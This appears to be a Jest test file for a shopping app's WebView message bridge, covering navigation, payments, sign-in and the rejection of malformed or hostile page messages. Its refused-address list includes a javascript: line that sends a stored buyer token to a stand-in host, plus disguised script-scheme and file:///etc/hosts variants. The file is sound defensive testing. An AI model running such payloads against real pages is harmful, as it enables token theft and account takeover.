/*
 * Posts page messages through `handlePageMessage` into a test context for one kind of hosting
 * screen, then compares the ordered record of effects and the mocked debug log with what is
 * expected. Two tables of good and malformed data run on every screen kind; later tests take up
 * the sender's origin, nesting depth, single actions and what follows a dialog button, a payment
 * answer or a return to the app. Since the handler returns before asynchronous work ends, pending
 * promises have to be flushed before such effects are read.
 */
import { ApiFailure } from '../../api';
import { debugLog } from '../../platform/log';
import { handlePageMessage, MAX_DATA_DEPTH } from './dispatch';
import {
  createContext,
  deferred,
  type Effect,
  flush,
  OWN,
  pageMessage,
  referringScreen,
  SCREEN_KINDS,
  type ScreenKind,
} from './testKit';

// Jest hoists this call above the imports, so `dispatch.ts` already receives the stub when it
// loads the log module.
jest.mock('../../platform/log', () => ({ debugLog: jest.fn() }));

/**
 * Makes a fresh context, posts one message and hands the context back for further steps. The flush
 * lets handlers that await something finish, as `handlePageMessage` returns nothing to wait on.
 * Tests that need a prepared answer, a raw text or another sender build the context themselves.
 */
async function send(kind: ScreenKind, action: string, data?: unknown, options = {}) {
  const made = createContext(kind, options);
  handlePageMessage(pageMessage({ action, data }), made.context, OWN);
  await flush();
  return made;
}

/**
 * Joins the arguments of one call with a space, so a message and the origin passed after it read
 * as one line. The mock keeps its calls until cleared, so exact comparisons rely on an empty
 * record when the test begins.
 */
const logged = () => jest.mocked(debugLog).mock.calls.map((call) => call.join(' '));

type Expected = Record<ScreenKind, Effect[]>;

/**
 * Gives each kind the same array object, which works as long as expectations are compared and not
 * changed. The cast is needed because `Object.fromEntries` types its keys as plain strings.
 */
const everywhere = (effects: Effect[]): Expected =>
  Object.fromEntries(SCREEN_KINDS.map((kind) => [kind, effects])) as Expected;

/** The effects on the screens named, nothing on the others. */
const on = (kinds: ScreenKind[], effects: Effect[]): Expected =>
  Object.fromEntries(SCREEN_KINDS.map((kind) => [kind, kinds.includes(kind) ? effects : []])) as Expected;

const WEB: ScreenKind[] = ['web page screen'];
/**
 * Kinds on which a reload is recorded as `op:reload`. The search result screen is left out, so
 * there `invokeAlipay` still hides the toast but reloads nothing.
 */
const RELOADERS: ScreenKind[] = ['web page screen', 'home', 'cart'];

const SHARE = { type: 'ShareProduct', name: '维生素', url: `${OWN}/m/products/7`, images: ['a.png'] };
const SIGNED_IN = { code: 'SUCCESS', error: '', data: { user: { uid: '10001' }, token: 'tok-9' } };
const ADDRESS = { id: 5, name: '王小明', mobile: '13800000001', id_photo_uploaded: true };
/**
 * An asymmetric matcher: `toEqual` accepts an object whose key is `host`, so the rows pin which
 * screen is passed as `refNav` without spelling out the rest of it.
 */
const self = expect.objectContaining({ key: 'host' });

// Each action with good data, on each kind of hosting screen; a screen without the operation an
// action needs stops there quietly.
const GOOD: [string, unknown, Expected][] = [
  ['setTitle', { title: '订单详情' }, everywhere([['host.setParams', { title: '订单详情' }]])],
  [
    'goto',
    { url: `${OWN}/m/products/7`, title: '商品' },
    everywhere([['push', 'WebView', { url: `${OWN}/m/products/7`, title: '商品', refNav: self }]]),
  ],
  [
    'goto',
    { url: `${OWN}/m/cart`, ref_refresh: true },
    on(RELOADERS, [
      ['op:reload'],
      ['push', 'WebView', { url: `${OWN}/m/cart`, title: undefined, refNav: self }],
    ]),
  ],
  ['pop', null, everywhere([['goBack']])],
  [
    'push',
    { screen_name: 'Chat', args: { user: { uid: '20001' } } },
    everywhere([['navigate', 'Chat', { user: { uid: '20001' } }]]),
  ],
  ['push', { screen_name: 'Shop' }, everywhere([['navigate', 'Shop', undefined]])],
  // Keys that shadow what every object inherits would break the web's links to the route: dropped, at any depth.
  [
    'push',
    { screen_name: 'Chat', args: { toString: 1, user: { uid: '20001', valueOf: [], constructor: 'x' } } },
    everywhere([['navigate', 'Chat', { user: { uid: '20001' } }]]),
  ],
  [
    'pushAddress',
    { order_id: 'A1', hasOwnProperty: 0, list: [{ toString: 'x', id: 1 }] },
    everywhere([['navigate', 'Address', { order_id: 'A1', list: [{ id: 1 }], reRender: expect.any(Function) }]]),
  ],
  [
    'chatTo',
    { uid: 20001, username: 'Sunny', toString: {} },
    everywhere([['navigate', 'Chat', { user: { uid: 20001, username: 'Sunny' } }]]),
  ],
  // A title that is not text would be drawn as the header; it is dropped, the rest goes through.
  ...[{}, ['标题'], 7, true].map((title): [string, unknown, Expected] => [
    'push',
    { screen_name: 'WebView', args: { url: `${OWN}/m/orders/1`, title } },
    everywhere([['push', 'WebView', { url: `${OWN}/m/orders/1` }]]),
  ]),
  ['hideLoading', null, everywhere([['toast.hide']])],
  [
    'doLogin',
    JSON.stringify(SIGNED_IN),
    on(WEB, [['authStore.setLoginState', SIGNED_IN], ['push.resume'], ['enterSignedIn']]),
  ],
  ['switchTab', { index: 2 }, everywhere([])],
  ['setShareData', { share: SHARE }, everywhere([['host.setShareButton', 'shown']])],
  ['hideShare', null, everywhere([['host.setShareButton', 'removed']])],
  [
    'share',
    { share: JSON.stringify(SHARE) },
    on(WEB, [
      ['op:setShareItem', SHARE],
      ['op:showShareModal', SHARE],
    ]),
  ],
  ['pushSearch', { seller_id: 's-9' }, everywhere([['navigate', 'Search', { seller_id: 's-9' }]])],
  ['pushSearch', { seller_id: 9 }, everywhere([['navigate', 'Search', { seller_id: '9' }]])],
  [
    'pushAddress',
    { order_id: 'A1001' },
    everywhere([['navigate', 'Address', { order_id: 'A1001', reRender: expect.any(Function) }]]),
  ],
  ['loading', { text: '提交中', duration: 8 }, everywhere([['toast.loading', '提交中', 8]])],
  ['toast', { text: '已收藏', duration: 'SHORT' }, everywhere([['toast.info', '已收藏', 'SHORT']])],
  ['alert', { text: '库存不足' }, everywhere([['alert', '提示', '库存不足', ['确定']]])],
  [
    'confirm',
    { title: '删除', message: '确定删除吗', ok: { evt: 'deleted', id: 3 } },
    everywhere([['alert', '删除', '确定删除吗', ['取消', '确定']]]),
  ],
  ['copyText', { text: 'A1001' }, everywhere([['clipboard', 'A1001']])],
  [
    'previewImage',
    { images: ['a.png', 'b.png'], index: 1 },
    on(WEB, [['op:showImageViewer', ['a.png', 'b.png'], 1]]),
  ],
  [
    'chatTo',
    { uid: '20001', username: 'Amy', extras: { type: 'product', id: 7 } },
    everywhere([
      ['navigate', 'Chat', { user: { uid: '20001', username: 'Amy', extras: { type: 'product', id: 7 } } }],
    ]),
  ],
  [
    'onAgentSucceed',
    { share: SHARE },
    everywhere([['alert', '转发商品成功', '现在就分享到朋友圈，愉快收单吧', ['继续转发', '去分享']]]),
  ],
  ['invokeWechatPay', { query_string: 'prepayid=wx1&sign=S' }, on(RELOADERS, [['op:reload']])],
  [
    'invokeAlipay',
    { query_string: 'biz_content=1' },
    { ...on(RELOADERS, [['toast.hide'], ['op:reload']]), 'search result': [['toast.hide']] },
  ],
  [
    'invokeAlipayUrlPay',
    { query_string: 'alipays://platformapi/startapp?appId=1' },
    everywhere([['openURL', 'alipays://platformapi/startapp?appId=1'], ['toast.hide']]),
  ],
  ['refreshIndicators', null, on(['web page screen', 'cart'], [['op:refreshIndicators']])],
  ['readNotification', { id: 1 }, on(['web page screen', 'cart'], [['op:refreshIndicators']])],
  [
    'copyOrder',
    { order: '订单 A1001', address: '上海市 王小明' },
    on(WEB, [['op:showCopyOrderModal', { order: '订单 A1001', address: '上海市 王小明' }]]),
  ],
  [
    'copyShipment',
    { order: 'A1001', shipment_info: '顺丰 SF100' },
    on(WEB, [['op:showCopyShipmentModal', { order: 'A1001', shipment_info: '顺丰 SF100' }]]),
  ],
  ['removeCloseBtn', null, everywhere([['host.setCanGoBack', false]])],
  ['refreshRef', null, everywhere([])],
  ['popRef', null, everywhere([])],
  ['closeCurrentAndRef', null, everywhere([])],
  // The host's own operations.
  ['reload', null, everywhere([['host.reload']])],
  ['onRefresh', null, everywhere([['host.reload']])],
  ['goBack', null, everywhere([['host.goBack']])],
  ['setUrl', `${OWN}/m/cart`, everywhere([['host.setUrl', `${OWN}/m/cart`]])],
  ['setGoBack', true, everywhere([['host.setCanGoBack', true]])],
  [
    'reRenderAddress',
    ADDRESS,
    everywhere([['host.sendEvent', { evt: '_updateOrderAddress', args: ADDRESS }]]),
  ],
];

describe.each(SCREEN_KINDS)('on the %s', (kind) => {
  // The JSON text is there for the test's title alone; the message is built from the raw `data`
  // beside it. The effects are picked for the current kind, so one row becomes one test per
  // screen.
  it.each(
    GOOD.map(([action, data, expected]) => [action, JSON.stringify(data), data, expected[kind]] as const),
  )('"%s" with %s', async (action, _, data, effects) => {
    const { log } = await send(kind, action, data);
    // The order of effects counts, as does an array's length, so `['navigate', 'Shop', undefined]`
    // needs all three places. Inside objects `toEqual` treats an undefined property as absent, so
    // `title: undefined` also matches params without a title.
    expect(log).toEqual(effects);
    // A quiet stop: nothing is written anywhere.
    expect(logged()).toEqual([]);
  });
});

/**
 * Planted in malformed data so that a search of the log text reveals whether the page's data was
 * written there.
 */
const MARK = 'MARK-of-the-page';

// Data of the wrong shape: nothing happens, on any screen; the log names the action, never the data.
const WRONG: [string, unknown][] = [
  ['setTitle', MARK],
  ['setTitle', { title: 5 }],
  ['goto', { title: MARK }],
  ['goto', { url: '' }],
  ['goto', { url: `${OWN}/m/x`, title: [MARK] }],
  ['push', { screen_name: 5 }],
  ['push', { screen_name: 'Chat', args: MARK }],
  ['push', { screen_name: MARK }],
  ['push', { screen_name: 'LoginScreen', args: { MARK } }],
  ['push', { screen_name: 'constructor' }],
  ['doLogin', { code: 'SUCCESS', data: { token: MARK } }],
  ['doLogin', `{${MARK}`],
  ['doLogin', `["${MARK}"]`],
  ['setShareData', { share: JSON.stringify({ url: MARK }) }],
  ['share', { share: { url: MARK } }],
  ['share', { share: MARK }],
  ['pushSearch', { seller_id: { id: MARK } }],
  ['pushSearch', MARK],
  ['pushAddress', MARK],
  ['pushAddress', [MARK]],
  ['loading', { text: { MARK } }],
  ['toast', { duration: 'SHORT' }],
  ['toast', null],
  ['alert', {}],
  ['confirm', { title: 1, message: MARK }],
  ['copyText', { text: 42 }],
  ['previewImage', { images: `${MARK}.png` }],
  ['previewImage', { images: [1] }],
  ['previewImage', { images: ['a.png'], index: -1 }],
  ['previewImage', { images: ['a.png'], index: '1' }],
  ['chatTo', { username: MARK }],
  ['chatTo', MARK],
  ['onAgentSucceed', { share: JSON.stringify({ url: MARK }) }],
  ['invokeWechatPay', {}],
  ['invokeWechatPay', { query_string: 5 }],
  ['invokeWechatPay', { query_string: MARK, wx_appid: 7 }],
  ['invokeAlipay', { query_string: '' }],
  ['invokeAlipayUrlPay', { query_string: null }],
  ['copyOrder', MARK],
  ['copyOrder', { order: 5 }],
  ['copyShipment', { shipment_info: [MARK] }],
  ['setUrl', 5],
  ['setUrl', ''],
  ['setGoBack', 'true'],
  ['reRenderAddress', MARK],
];

describe.each(SCREEN_KINDS)('data of the wrong shape on the %s', (kind) => {
  it.each(WRONG.map(([action, data]) => [action, JSON.stringify(data), data] as const))(
    '"%s" with %s does nothing',
    async (action, _, data) => {
      const made = await send(kind, action, data);
      expect(made.log).toEqual([]);
      // Calls to the WeChat kit are kept apart from the effect record, so an empty `log` alone
      // would not prove that no payment was started.
      expect(made.wechat.calls).toEqual([]);
      expect(logged().join('\n')).not.toContain(MARK);
    },
  );
});

// Addresses the policy refuses, as a page (or a script injected into one) might send them.
const SCRIPT = `javascript:fetch('//other.test/'+top.localStorage.getItem('buyerjwt'))`;
/**
 * The space, the capitals and the tab matter: URL parsers drop leading spaces and embedded tabs
 * and ignore case in the scheme, so those rows still read as `javascript:` although a plain prefix
 * comparison would miss them.
 */
const REFUSED = [
  SCRIPT,
  ' JavaScript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>1</script>',
  'blob:x',
  'file:///etc/hosts',
  'about:blank',
];

describe.each(SCREEN_KINDS)('an address the policy refuses, on the %s', (kind) => {
  // Seven addresses times three ways of opening give 21 tests per screen. `ref_refresh: true`
  // makes a reload done before the address check show up as an effect. The first word of the row's
  // name is the action, so "push of WebView" posts `push`.
  it.each(
    REFUSED.flatMap((url) => [
      ['goto', url, { url, title: '看看', ref_refresh: true }],
      ['push of WebView', url, { screen_name: 'WebView', args: { url } }],
      ['push of SearchResult', url, { screen_name: 'SearchResult', args: { url, keyword: 'x' } }],
    ]),
  )(
    '"%s" with %j opens nothing and reloads nothing; the log names the kind only',
    async (name, url, data) => {
      jest.mocked(debugLog).mockClear();
      const made = await send(kind, name.split(' ')[0], data);
      expect(made.log).toEqual([]);
      expect(logged()).toEqual([expect.stringMatching(/address refused \(local scheme\)$/)]);
      // Searches for a short prefix, so that a shortened address in the log is caught too: for the
      // `data:` row it is `data:text/ht`. Trimming keeps one row's leading space from hiding a
      // match.
      expect(logged().join('\n')).not.toContain(url.trim().slice(0, 12));
    },
  );
});

describe.each(SCREEN_KINDS)('another app’s address on the %s', (kind) => {
  it.each([
    ['goto', { url: 'weixin://dl/business', ref_refresh: true }],
    ['push', { screen_name: 'WebView', args: { url: 'weixin://dl/business' } }],
  ])('"%s" hands it to the system and opens no page screen', async (action, data) => {
    const made = await send(kind, action, data);
    // A single entry also rules out a reload, although the `goto` row asks for one with
    // `ref_refresh`.
    expect(made.log).toEqual([['openURL', 'weixin://dl/business']]);
  });
});

it('a relative address of "push" of the web page screen is read against its page', async () => {
  const made = await send('web page screen', 'push', {
    screen_name: 'WebView',
    args: { url: '/m/cart', title: '购物车' },
  });
  expect(made.log).toEqual([['push', 'WebView', { url: `${OWN}/m/cart`, title: '购物车' }]]);
});

it('wrong data is written to the debug log by the action’s name', async () => {
  await send('web page screen', 'goto', { title: 'x' });
  expect(logged()).toEqual([expect.stringContaining('"goto" ignored')]);
});

describe('the message itself', () => {
  // Wraps the leaf in `depth` containers, objects and lists in turn: `nested(3)` gives `{ a: [{ a:
  // 'x' }] }`. Both take part because each counts as a level.
  const nested = (depth: number, leaf: unknown = 'x') => {
    let value: unknown = leaf;
    for (let i = 0; i < depth; i++) value = i % 2 ? [value] : { a: value };
    return value;
  };

  it('data nested deeper than any page sends is no message; at the limit it goes through', async () => {
    // The data record is level 0 and `more` is level 1, so with the limit of 64 the innermost of
    // 64 containers lies at level 64 and is refused. The leaf, being no object, does not count.
    const deep = await send('web page screen', 'reRenderAddress', { id: 1, more: nested(MAX_DATA_DEPTH) });
    expect(deep.log).toEqual([]);
    expect(logged()).toEqual(['page bridge: a message ignored, its data nests too deep']);

    // Here the innermost container lies at level 62. The text has 62 opening brackets plus one
    // each for the data and the message, 64 in all; that is not above the limit, so the cheap
    // count settles it and the full walk is not run.
    const fits = await send('web page screen', 'reRenderAddress', {
      id: 1,
      more: nested(MAX_DATA_DEPTH - 2),
    });
    expect(fits.log.map(([name]) => name)).toEqual(['host.sendEvent']);
  });

  it('text nested thousands deep is ignored without a failure', () => {
    const made = createContext('web page screen');
    // Written out as text, since `JSON.stringify` on so deep a value could itself overflow the
    // stack. If `JSON.parse` gives up, the error is caught; if it succeeds, the walk finds the
    // depth with its own stack instead of recursion.
    const text = `{"action":"reRenderAddress","data":${'{"a":'.repeat(5000)}1${'}'.repeat(5000)}}`;
    expect(() => handlePageMessage(pageMessage(text), made.context, OWN)).not.toThrow();
    expect(made.log).toEqual([]);
  });

  // The first text is not JSON, and the ones that do parse have no text under `action`. No flush
  // is needed, as `parsePageMessage` returns null before a handler is looked up.
  it.each(['hello', '{"action": 5}', '[]', 'null', '{"data": {}}', ''])(
    'text that is no action message (%s) is ignored',
    (text) => {
      const made = createContext('web page screen');
      handlePageMessage(pageMessage(text), made.context, OWN);
      expect(made.log).toEqual([]);
    },
  );

  // `constructor`, `toString`, `__proto__` and `hasOwnProperty` are inherited by ordinary objects,
  // so a bare `table[action]` would find something for them. An unknown action ends without a log
  // line in `handlePageMessage`, hence the empty log.
  it.each([
    'nope',
    'constructor',
    'toString',
    '__proto__',
    'hasOwnProperty',
    'onLoadStart',
    'onMessage',
    'onNavigationStateChange',
    'onBackPress',
  ])('an action outside the tables (%s) is ignored', async (action) => {
    const { log } = await send('web page screen', action, {});
    expect(log).toEqual([]);
    expect(logged()).toEqual([]);
  });

  // The look-alike would pass a prefix comparison of the address, and the `http` sender shares the
  // host but not the scheme, which makes it another origin. `about:blank` has no web origin, so a
  // fixed phrase is logged instead.
  it.each([
    ['a look-alike host', 'https://market.test.evil.test/m/pay', 'https://market.test.evil.test'],
    ['another scheme', 'http://market.test/m/pay', 'http://market.test'],
    ['a blank page', 'about:blank', 'a page of no web origin'],
    ['no sender at all', '', 'a page of no web origin'],
  ])('from %s is dropped and logged by its origin, never its body', (_, sender, origin) => {
    const made = createContext('web page screen');
    const body = { action: 'copyText', data: { text: MARK } };
    handlePageMessage(pageMessage(body, sender), made.context, OWN);
    expect(made.log).toEqual([]);
    expect(logged()).toEqual([`page bridge: message dropped, sent by ${origin}`]);
  });

  // No path follows the origin here, so a check that asked for more than a matching scheme, host
  // and port would drop genuine messages.
  it('from the marketplace is taken when Android reports the sender by its origin alone', async () => {
    const made = createContext('web page screen');
    handlePageMessage(pageMessage({ action: 'copyText', data: { text: 'A1' } }, OWN), made.context, OWN);
    await flush();
    expect(made.log).toEqual([['clipboard', 'A1']]);
  });

  it('is handled while an earlier action still waits for its answer', async () => {
    const made = createContext('web page screen');
    // Stays open until resolved below. `hideLoading`, posted second, takes effect meanwhile, and
    // the reload is recorded once the answer arrives. Running each action to its end before the
    // next would leave the first comparison with an empty record.
    const paid = deferred<{ errCode: number }>();
    made.wechat.setPayAnswer(() => paid.promise);
    handlePageMessage(
      pageMessage({ action: 'invokeWechatPay', data: { query_string: 'q' } }),
      made.context,
      OWN,
    );
    handlePageMessage(pageMessage({ action: 'hideLoading' }), made.context, OWN);
    await flush();
    expect(made.log).toEqual([['toast.hide']]);
    paid.resolve({ errCode: 0 });
    await flush();
    expect(made.log).toEqual([['toast.hide'], ['op:reload']]);
  });
});

describe('"setTitle"', () => {
  // Setting the title already shown is skipped, except while "..." shows: then even "..." is set
  // again. A plain equality check would fail the last row.
  it.each([
    ['the same title as shown', '订单', '订单', []],
    ['another title', '订单', '订单详情', [['host.setParams', { title: '订单详情' }]]],
    ['any title while "..." shows', '...', '订单', [['host.setParams', { title: '订单' }]]],
    ['"..." while "..." shows', '...', '...', [['host.setParams', { title: '...' }]]],
  ])('with %s', async (_, shown, title, effects) => {
    const { log } = await send('web page screen', 'setTitle', { title }, { params: { title: shown } });
    expect(log).toEqual(effects);
  });
});

it.each([
  [
    '"goto"',
    'goto',
    { url: '/m/orders', title: '订单' },
    ['push', 'WebView', { url: `${OWN}/m/orders`, title: '订单', refNav: self }],
  ],
  [
    '"goto"',
    'goto',
    { url: '../cart' },
    ['push', 'WebView', { url: `${OWN}/m/cart`, title: undefined, refNav: self }],
  ],
  ['"setUrl"', 'setUrl', '/m/orders?state=paid', ['host.setUrl', `${OWN}/m/orders?state=paid`]],
])('%s with a relative address reads it against the page that sent it', async (_, action, data, effect) => {
  const made = createContext('web page screen');
  // The sender is the base for resolving: from `/m/orders/1`, `../cart` climbs out of `/m/orders/`
  // to `/m/cart`, while `/m/orders` replaces the whole path. `send` takes no sender address, so
  // the message is posted directly.
  handlePageMessage(pageMessage({ action, data }, `${OWN}/m/orders/1`), made.context, OWN);
  await flush();
  expect(made.log).toEqual([effect]);
});

// The text "true" is truthy, so a loose test of the flag would add `op:reload` before the push.
it('"goto" reloads the current page only for the boolean true, not the text "true"', async () => {
  const { log } = await send('web page screen', 'goto', { url: `${OWN}/m/a`, ref_refresh: 'true' });
  expect(log.map(([name]) => name)).toEqual(['push']);
});

// A number is not taken as seconds here: 2 comes out as `LONG`, just like 0 or a missing duration.
it.each([
  ['no duration', {}, 'LONG'],
  ['a duration of 0', { duration: 0 }, 'LONG'],
  ['"LONG"', { duration: 'LONG' }, 'LONG'],
  ['a number of seconds', { duration: 2 }, 'LONG'],
  ['"SHORT"', { duration: 'SHORT' }, 'SHORT'],
])('"toast" with %s is %s', async (_, extra, kind) => {
  const { log } = await send('home', 'toast', { text: '好', ...extra });
  expect(log).toEqual([['toast.info', '好', kind]]);
});

// Unlike for the toast, a number is used as seconds. 0 counts as not given and falls back to 3.
it.each([
  ['no duration', {}, 3],
  ['a duration of 0', { duration: 0 }, 3],
  ['2 seconds', { duration: 2 }, 2],
])('"loading" with %s lasts %s s', async (_, extra, seconds) => {
  const { log } = await send('home', 'loading', { text: '加载', ...extra });
  expect(log).toEqual([['toast.loading', '加载', seconds]]);
});

describe('"confirm"', () => {
  const OK_VALUE = { evt: 'orderCancelled', args: { id: 3 } };

  it('sends the page exactly its ok value on "确定"', async () => {
    const made = await send('cart', 'confirm', { title: '取消订单', message: '确定吗', ok: OK_VALUE });
    made.dialogs.press('确定');
    expect(made.log.at(-1)).toEqual(['host.sendEvent', OK_VALUE]);
  });

  it('sends nothing on "取消", which is the cancel-style button', async () => {
    const made = await send('cart', 'confirm', { title: '取消订单', message: '确定吗', ok: OK_VALUE });
    // `toMatchObject` still checks the number and order of the buttons, yet ignores further fields
    // on them, such as press callbacks.
    expect(made.dialogs.open[0]).toMatchObject({
      buttons: [{ text: '取消', style: 'cancel' }, { text: '确定' }],
    });
    made.dialogs.press('取消');
    expect(made.log.map(([name]) => name)).toEqual(['alert']);
  });
});

describe('"alert"', () => {
  it('has the one button "确定", which only closes it', async () => {
    const made = await send('home', 'alert', { text: '库存不足' });
    made.dialogs.press('确定');
    expect(made.log).toEqual([['alert', '提示', '库存不足', ['确定']]]);
  });
});

describe('"doLogin"', () => {
  it('enters the app only after the sign-in answer has been taken', async () => {
    const taken = deferred<void>();
    const made = createContext('web page screen');
    // This store writes nothing to the record, so the record stays empty until the promise
    // resolves. The final comparison also fixes the order: pushes resume before the app is
    // entered.
    made.context.authStore = { setLoginState: () => taken.promise };
    handlePageMessage(pageMessage({ action: 'doLogin', data: JSON.stringify(SIGNED_IN) }), made.context, OWN);
    await flush();
    expect(made.log).toEqual([]);
    taken.resolve();
    await flush();
    expect(made.log).toEqual([['push.resume'], ['enterSignedIn']]);
  });

  it('an answer the store cannot take ("SUCCESS" without a token) is a failure: a toast, and the page stays', async () => {
    const made = createContext('web page screen');
    // A rejection with an ordinary error must end in the toast. Neither `push.resume` nor
    // `enterSignedIn` may follow, or the app would be entered without a token.
    made.context.authStore = {
      setLoginState: () => Promise.reject(new Error('sign-in answer without a token')),
    };
    const body = { code: 'SUCCESS', error: '', data: { user: { uid: '10001' } } };
    handlePageMessage(pageMessage({ action: 'doLogin', data: JSON.stringify(body) }), made.context, OWN);
    await flush();
    expect(made.log).toEqual([['toast.info', '服务器异常, 请稍后重试']]);
  });

  it('the store’s "no token" refusal is logged as a malformed answer, by the action alone', async () => {
    const made = createContext('web page screen');
    made.context.authStore = {
      setLoginState: () =>
        Promise.reject(new ApiFailure('bad-data', undefined, 'sign-in answer without a token')),
    };
    // The token is a list, not text, yet the answer gets past the handler's own check to the
    // store, whose rejection decides. The marker inside would break the exact log comparison if
    // the answer were logged.
    const answer = { code: 'SUCCESS', data: { user: { uid: '10001' }, token: [MARK] } };
    handlePageMessage(pageMessage({ action: 'doLogin', data: JSON.stringify(answer) }), made.context, OWN);
    await flush();
    expect(made.log).toEqual([['toast.info', '服务器异常, 请稍后重试']]);
    expect(logged()).toEqual(['page bridge: "doLogin" ignored, the sign-in answer has no token']);
  });

  it('on a refusal shows the answer’s error and stays on the page', async () => {
    // A refusal goes through the store just as a success does; afterwards its `error` is shown in
    // place of resuming pushes and entering the app.
    const refusal = { code: 'INVALID_PASSWORD', error: '密码错误', data: {} };
    const { log } = await send('web page screen', 'doLogin', JSON.stringify(refusal));
    expect(log).toEqual([
      ['authStore.setLoginState', refusal],
      ['toast.info', '密码错误'],
    ]);
  });
});

describe('the share button of "setShareData"', () => {
  it('opens the screen’s share sheet with the item', async () => {
    const made = await send('web page screen', 'setShareData', { share: SHARE });
    made.pressShareButton();
    expect(made.log.at(-1)).toEqual(['op:showShareModal', SHARE]);
  });

  it('falls back to the parent screen’s sheet while the screen has published no share operation', async () => {
    // The explicit undefined takes the operation out of the screen's params, as if it had not been
    // published yet; the press then has to look to the parent.
    const made = await send(
      'web page screen',
      'setShareData',
      { share: SHARE },
      { params: { showShareModal: undefined } },
    );
    made.pressShareButton();
    expect(made.log.at(-1)).toEqual(['parent:showShareModal', SHARE]);
  });

  it('does nothing on a screen with neither', async () => {
    // The button is shown even though `home` has no sheet to open, so the press itself must cope
    // with finding none.
    const made = await send('home', 'setShareData', { share: SHARE });
    expect(() => made.pressShareButton()).not.toThrow();
    expect(made.log).toEqual([['host.setShareButton', 'shown']]);
  });
});

describe('the referring screen (refNav)', () => {
  it.each([
    ['refreshRef', 'web page screen', [['ref:reload']]],
    ['refreshRef', 'home', [['ref:reload']]],
    ['refreshRef', 'search result', []],
    ['popRef', 'web page screen', [['ref:pop']]],
    ['popRef', 'home', []],
    ['closeCurrentAndRef', 'web page screen', [['ref:pop']]],
    ['closeCurrentAndRef', 'cart', []],
  ] as const)('"%s" when this page was opened from the %s', async (action, opener, effects) => {
    const log: Effect[] = [];
    // The referring screen writes to its own record, which is why two lists are joined below. An
    // opener is affected just through operations it offers: `home` can be reloaded but not popped,
    // the search result screen not even reloaded.
    const refNav = referringScreen(opener, log);
    const made = await send('web page screen', action, null, { params: { refNav } });
    expect([...made.log, ...log]).toEqual(effects);
  });

  it('"refreshRef" ignores a failing reload of the referring screen', async () => {
    // The opener is found by its key among the routes of its navigation state, and `reload` is
    // taken from that route's params. Its throw is swallowed without a log line.
    const refNav = {
      key: 'opener',
      navigation: {
        getState: () => ({
          routes: [
            {
              key: 'opener',
              params: {
                reload: () => {
                  throw new Error('gone');
                },
              },
            },
          ],
        }),
      },
    };
    await send('web page screen', 'refreshRef', null, { params: { refNav } });
    expect(logged()).toEqual([]);
  });

  it('finds nothing once the referring screen has left its stack', async () => {
    // The kept reference still names the key, but the current state has no such route, so there is
    // no `pop` to call.
    const refNav = { key: 'opener', navigation: { getState: () => ({ routes: [] }) } };
    const made = await send('web page screen', 'popRef', null, { params: { refNav } });
    expect(made.log).toEqual([]);
  });
});

it('"pushAddress" hands the address screen a callback that sends the page the chosen address', async () => {
  const made = await send('web page screen', 'pushAddress', { order_id: 'A1001' });
  // Skips the effect's name and the route's name to reach the params. The callback is called after
  // the action has ended and must still reach the host.
  const [, , params] = made.log[0] as [string, string, { reRender: (address: unknown) => void }];
  params.reRender(ADDRESS);
  expect(made.log.at(-1)).toEqual(['host.sendEvent', { evt: '_updateOrderAddress', args: ADDRESS }]);
});

describe('the forwarding dialog of "onAgentSucceed"', () => {
  it('"继续转发" is the cancel-style button and closes the screen', async () => {
    const made = await send('web page screen', 'onAgentSucceed', { share: SHARE });
    expect(made.dialogs.open[0]).toMatchObject({
      buttons: [{ text: '继续转发', style: 'cancel' }, { text: '去分享' }],
    });
    made.dialogs.press('继续转发');
    expect(made.log.slice(1)).toEqual([['op:pop']]);
  });

  it('"去分享" fills and opens the share sheet, loads the shared page and lowers the load count by 2', async () => {
    const made = await send('web page screen', 'onAgentSucceed', { share: SHARE });
    made.dialogs.press('去分享');
    // The first entry, the `alert`, is cut off. The rest fixes the order: the item is set, the
    // sheet opens, the address loads and the load count is lowered last.
    expect(made.log.slice(1)).toEqual([
      ['op:setShareItem', SHARE],
      ['op:showShareModal', SHARE],
      ['host.setUrl', SHARE.url],
      ['host.lowerLoadTimes', 2],
    ]);
  });

  it('on a screen without a share sheet, "去分享" stops before loading anything', async () => {
    const made = await send('home', 'onAgentSucceed', { share: SHARE });
    made.dialogs.press('去分享');
    // Without a sheet the later steps are skipped as well, so the host neither loads the shared
    // page nor lowers its count.
    expect(made.log.slice(1)).toEqual([]);
  });
});

it('"invokeAlipay" after a failed call says so, as WeChat Pay does, and reloads nothing', async () => {
  const made = createContext('web page screen');
  made.alipay.setPayAnswer(new Error('kit failed'));
  handlePageMessage(pageMessage({ action: 'invokeAlipay', data: { query_string: 'q' } }), made.context, OWN);
  await flush();
  expect(made.alipay.calls).toEqual(['q']);
  // The trailing undefined is a third place in the entry, which `toEqual` counts. Neither
  // `toast.hide` nor `op:reload` may appear after a failed call.
  expect(made.log).toEqual([['toast.info', '请求支付失败请重试', undefined]]);
});

it('"invokeAlipayUrlPay" opens the pay page, and reloads the order page once when the buyer is back', async () => {
  const made = createContext('web page screen');
  const PAY = `${OWN}/m/payments/url_pay?order=1`;
  handlePageMessage(pageMessage({ action: 'invokeAlipayUrlPay', data: { query_string: PAY } }), made.context, OWN);
  await flush();
  expect(made.log).toEqual([['openURL', PAY], ['toast.hide']]);
  // `inactive` is not a return, so the record keeps its 2 entries. The first `active` reloads; the
  // following `background` and `active` add nothing, so the wait must end with that first return.
  made.appControl.emitActivity('inactive');
  expect(made.log).toHaveLength(2);
  made.appControl.emitActivity('active');
  made.appControl.emitActivity('background');
  made.appControl.emitActivity('active');
  expect(made.log.slice(2)).toEqual([['op:reload']]);
});

it('"invokeAlipay" hands the order text on unchanged and reloads whatever the kit answers', async () => {
  const made = createContext('cart');
  // The memo tells of a cancelled payment, yet the page is reloaded all the same; a failing call,
  // by contrast, reloads nothing.
  made.alipay.setPayAnswer({ resultStatus: '6001', memo: '用户中途取消' });
  handlePageMessage(
    pageMessage({ action: 'invokeAlipay', data: { query_string: 'a=1&b="2"' } }),
    made.context,
    OWN,
  );
  await flush();
  // The quotes and the `&` must survive, as escaping or encoding the text would change what the
  // kit receives.
  expect(made.alipay.calls).toEqual(['a=1&b="2"']);
  expect(made.log).toEqual([['toast.hide'], ['op:reload']]);
});
